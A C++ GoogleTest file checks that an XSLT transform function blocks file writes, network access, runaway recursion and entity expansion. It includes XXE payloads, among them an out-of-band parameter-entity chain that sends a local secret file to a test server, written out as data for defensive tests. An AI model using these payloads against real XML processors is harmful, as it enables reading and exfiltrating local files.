#include "batch/XSTLTrasform.h"

#include "QtPrinters.h"
#include "TempProgramFolder.h"

#include <QTcpServer>
#include <gtest/gtest.h>

using namespace renditor;

namespace {

const QByteArray Input =
    "<?xml "
    "version=\"1.0\"?>\n<bonds><bond><DescrizioneTitolo>A</DescrizioneTitolo></bond></bonds>\n";

QByteArray stylesheet(const QByteArray& body, const QByteArray& extraNamespaces = {}) {
    return "<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\" " +
           extraNamespaces + ">\n<xsl:output method=\"text\"/>\n<xsl:template match=\"/\">" + body +
           "</xsl:template>\n</xsl:stylesheet>\n";
}

// A stylesheet with `declarations` among its top-level elements.
QByteArray withTopLevel(const QByteArray& declarations, const QByteArray& body) {
    return stylesheet(body).replace("<xsl:output", declarations + "<xsl:output");
}

class XSTLTrasformTest : public ::testing::Test {
protected:
    std::optional<QString> transform(const QByteArray& xsl, const QByteArray& xml = Input,
                                     const QList<StylesheetParameter>& parameters = {}) {
        folder.write("in.xml", xml);
        folder.write("style.xslt", xsl);
        return transformXML(folder.path("in.xml"), folder.path("style.xslt"),
                            folder.path("out.txt"), parameters);
    }
    TempProgramFolder folder;
};

TEST_F(XSTLTrasformTest, WritesTheResultAndCrLf) {
    EXPECT_EQ(transform(stylesheet("<xsl:value-of select=\"//DescrizioneTitolo\"/>")),
              std::nullopt);
    EXPECT_EQ(folder.read("out.txt"), "A\r\n");
}

TEST_F(XSTLTrasformTest, OutputMayReplaceItsOwnInput) {
    folder.write("in.xml", Input);
    folder.write("style.xslt", stylesheet("<xsl:value-of select=\"count(//bond)\"/>"));
    EXPECT_EQ(transformXML(folder.path("in.xml"), folder.path("style.xslt"), folder.path("in.xml")),
              std::nullopt);
    EXPECT_EQ(folder.read("in.xml"), "1\r\n");
}

TEST_F(XSTLTrasformTest, ResultIsEncodedAsTheStylesheetDeclares) {
    const QByteArray xml = "<?xml version=\"1.0\" encoding=\"UTF-8\"?><t>\xc3\xa8</t>";
    EXPECT_EQ(
        transform(
            "<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">"
            "<xsl:output method=\"text\" encoding=\"ISO-8859-1\"/>"
            "<xsl:template match=\"/\"><xsl:value-of "
            "select=\"t\"/></xsl:template></xsl:stylesheet>",
            xml),
        std::nullopt);
    EXPECT_EQ(folder.read("out.txt"), "\xe8\r\n");
}

TEST_F(XSTLTrasformTest, StylesheetsCannotWriteFiles) {
    const auto error = transform(
        stylesheet("<exsl:document href=\"" + folder.path("escaped.txt").toUtf8() +
                       "\" method=\"text\">x</exsl:document>",
                   "xmlns:exsl=\"http://exslt.org/common\" extension-element-prefixes=\"exsl\""));
    EXPECT_NE(error, std::nullopt);
    EXPECT_FALSE(folder.exists("escaped.txt"));
    EXPECT_FALSE(folder.exists("out.txt"));
}

TEST_F(XSTLTrasformTest, EntitiesAreNotExpandedFromFiles) {
    folder.write("secret.txt", "segreto");
    const QByteArray xml = "<?xml version=\"1.0\"?>\n<!DOCTYPE t [<!ENTITY s SYSTEM \"" +
                           folder.path("secret.txt").toUtf8() + "\">]>\n<t>&s;</t>\n";
    transform(stylesheet("[<xsl:value-of select=\"t\"/>]"), xml);
    EXPECT_FALSE(folder.read("out.txt").contains("segreto"));
}

TEST_F(XSTLTrasformTest, DocumentFunctionCannotReachTheNetwork) {
    QTcpServer server;
    ASSERT_TRUE(server.listen(QHostAddress::LocalHost));
    const QByteArray url = "http://127.0.0.1:" + QByteArray::number(server.serverPort()) + "/x.xml";
    transform(stylesheet("[<xsl:value-of select=\"document('" + url + "')\"/>]"));
    EXPECT_FALSE(server.hasPendingConnections());
    EXPECT_FALSE(server.waitForNewConnection(50));
}

// Whatever a stylesheet imports, includes or declares, nothing reaches the
// server and no local file's contents reach the result. PORT and DIR stand
// for the server's port and the test's folder.
TEST_F(XSTLTrasformTest, NothingLoadedOnTheWayReachesTheNetworkOrExpandsEntities) {
    const QByteArray callT = "<xsl:call-template name=\"t\"/>";
    const QByteArray leak =
        "<!ENTITY % wrap \"<!ENTITY s SYSTEM 'http://127.0.0.1:PORT/leak?d=%secret;'>\"> %wrap;";
    const QByteArray leakingDoctype = "<!DOCTYPE xsl:stylesheet [<!ENTITY % secret SYSTEM "
                                      "\"DIR/secret.txt\"><!ENTITY % dtd SYSTEM "
                                      "\"DIR/leak.dtd\"> %dtd;]>";
    struct Case {
        const char* what;
        QByteArray style;
        QByteArray importedDoctype = {}; // of imported.xsl, whose template "t" shows &s;
        QByteArray dtd = {};             // leak.dtd
    };
    const Case cases[] = {
        {"import over http",
         withTopLevel("<xsl:import href=\"http://127.0.0.1:PORT/a.xsl\"/>", callT)},
        {"include over http",
         withTopLevel("<xsl:include href=\"http://127.0.0.1:PORT/a.xsl\"/>", callT)},
        {"import with an external entity",
         withTopLevel("<xsl:import href=\"imported.xsl\"/>", callT),
         "<!DOCTYPE xsl:stylesheet [<!ENTITY s SYSTEM \"DIR/secret.txt\">]>",
         {}},
        {"import with a DTD over http",
         withTopLevel("<xsl:import href=\"imported.xsl\"/>", callT),
         "<!DOCTYPE xsl:stylesheet SYSTEM \"http://127.0.0.1:PORT/x.dtd\">",
         {}},
        {"include whose parameter entity sends a file to the server",
         withTopLevel("<xsl:include href=\"imported.xsl\"/>", callT), leakingDoctype, leak},
        {"the same in the stylesheet itself", leakingDoctype + stylesheet("[&s;]"), {}, leak},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        QTcpServer server;
        ASSERT_TRUE(server.listen(QHostAddress::LocalHost));
        const auto fill = [&](QByteArray text) {
            return text.replace("PORT", QByteArray::number(server.serverPort()))
                .replace("DIR", folder.path().toUtf8());
        };
        folder.write("secret.txt", "segreto");
        folder.write("leak.dtd", fill(c.dtd));
        folder.write("imported.xsl",
                     fill(c.importedDoctype) +
                         "<xsl:stylesheet version=\"1.0\" "
                         "xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">"
                         "<xsl:template name=\"t\">[&s;]</xsl:template></xsl:stylesheet>");
        const auto error = transform(fill(c.style));
        EXPECT_FALSE(server.hasPendingConnections());
        EXPECT_FALSE(server.waitForNewConnection(50));
        EXPECT_FALSE(folder.read("out.txt").contains("segreto"));
        EXPECT_FALSE(error.value_or(QString()).contains(u"segreto"));
        QFile::remove(folder.path("out.txt"));
    }
}

TEST_F(XSTLTrasformTest, AnImportOverTheNetworkIsRefusedWithAReason) {
    const auto error =
        transform(withTopLevel("<xsl:import href=\"http://127.0.0.1:9/a.xsl\"/>", "x"));
    ASSERT_NE(error, std::nullopt);
    EXPECT_TRUE(error->contains(u"sono ammessi solo file locali")) << error->toStdString();
    EXPECT_FALSE(folder.exists("out.txt"));
}

TEST_F(XSTLTrasformTest, LocalImportsIncludesAndDocumentsStillWork) {
    folder.write("sub/lib.xsl", "<xsl:stylesheet version=\"1.0\" "
                                "xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">"
                                "<xsl:template name=\"t\">importato</xsl:template>"
                                "</xsl:stylesheet>");
    folder.write("sub/data.xml", "<d>dati</d>");
    EXPECT_EQ(transform(withTopLevel("<xsl:include href=\"sub/lib.xsl\"/>",
                                     "<xsl:call-template name=\"t\"/>-<xsl:value-of "
                                     "select=\"document('sub/data.xml')\"/>")),
              std::nullopt);
    EXPECT_EQ(folder.read("out.txt"), "importato-dati\r\n");
}

// Recursion deep enough for real work runs; recursion without end stops with
// the reason, and nothing is written.
TEST_F(XSTLTrasformTest, RunawayRecursionStopsWithAReason) {
    const QByteArray countdown =
        "<xsl:template name=\"down\"><xsl:param name=\"n\"/>PARAMS"
        "<xsl:if test=\"$n != 0\"><xsl:call-template name=\"down\">"
        "<xsl:with-param name=\"n\" select=\"$n - 1\"/></xsl:call-template></xsl:if>"
        "<xsl:if test=\"$n = 0\">fine</xsl:if></xsl:template>";
    QByteArray manyVariables; // a dozen a level: the variables' limit comes first
    for (char name = 'a'; name < 'm'; ++name)
        manyVariables += "<xsl:variable name=\"" + QByteArray(1, name) + "\" select=\"1\"/>";
    struct Case {
        const char* depth;
        QByteArray params;
        const char16_t* stop; // a word of the reason, or none when it completes
    };
    const Case cases[] = {
        {"1000", "", nullptr},
        {"-1", "", u"livelli"}, // never reaches 0
        {"1400", manyVariables, u"variabili"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.depth);
        QByteArray style = stylesheet("<xsl:call-template name=\"down\"><xsl:with-param name=\"n\" "
                                      "select=\"" +
                                      QByteArray(c.depth) + "\"/></xsl:call-template>");
        style.replace("</xsl:stylesheet>", countdown + "</xsl:stylesheet>");
        style.replace("PARAMS", c.params);
        const auto error = transform(style);
        if (!c.stop) {
            EXPECT_EQ(error, std::nullopt);
            EXPECT_EQ(folder.read("out.txt"), "fine\r\n");
        } else {
            ASSERT_NE(error, std::nullopt);
            EXPECT_TRUE(error->contains(u"ricorsione senza fine") &&
                        error->contains(QStringView(c.stop)))
                << error->toStdString();
            EXPECT_FALSE(folder.exists("out.txt"));
        }
        QFile::remove(folder.path("out.txt"));
    }
}

// Values reach the stylesheet as strings, quotes and XPath-like text included.
TEST_F(XSTLTrasformTest, ParametersArriveAsPlainStrings) {
    const QByteArray style =
        withTopLevel("<xsl:param name=\"p\" select=\"'predefinito'\"/>"
                     "<xsl:param name=\"q\" select=\"'predefinito'\"/>",
                     "<xsl:value-of select=\"$p\"/>|<xsl:value-of select=\"$q\"/>");
    struct Case {
        QList<StylesheetParameter> parameters;
        QByteArray expected;
    };
    const Case cases[] = {
        {{}, "predefinito|predefinito"},
        {{{u"p"_qs, u","_qs}}, ",|predefinito"},
        {{{u"p"_qs, u"a'b\"c"_qs}, {u"q"_qs, u"count(//*)"_qs}}, "a'b\"c|count(//*)"},
        {{{u"p"_qs, u"\u00e8"_qs}}, "\xc3\xa8|predefinito"},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(transform(style, Input, c.parameters), std::nullopt);
        EXPECT_EQ(folder.read("out.txt"), c.expected + "\r\n");
    }
}

TEST_F(XSTLTrasformTest, BrokenDocumentsGiveAReasonAndNoFile) {
    EXPECT_NE(transform("<xsl:stylesheet"), std::nullopt);
    EXPECT_NE(transform(stylesheet("x"), "<bonds>"), std::nullopt);
    EXPECT_NE(transform(stylesheet("<xsl:value-of select=\"1 +\"/>")), std::nullopt);
    EXPECT_FALSE(folder.exists("out.txt"));
    folder.write("in.xml", Input);
    EXPECT_NE(
        transformXML(folder.path("in.xml"), folder.path("assente.xslt"), folder.path("out.txt")),
        std::nullopt);
}

} // namespace
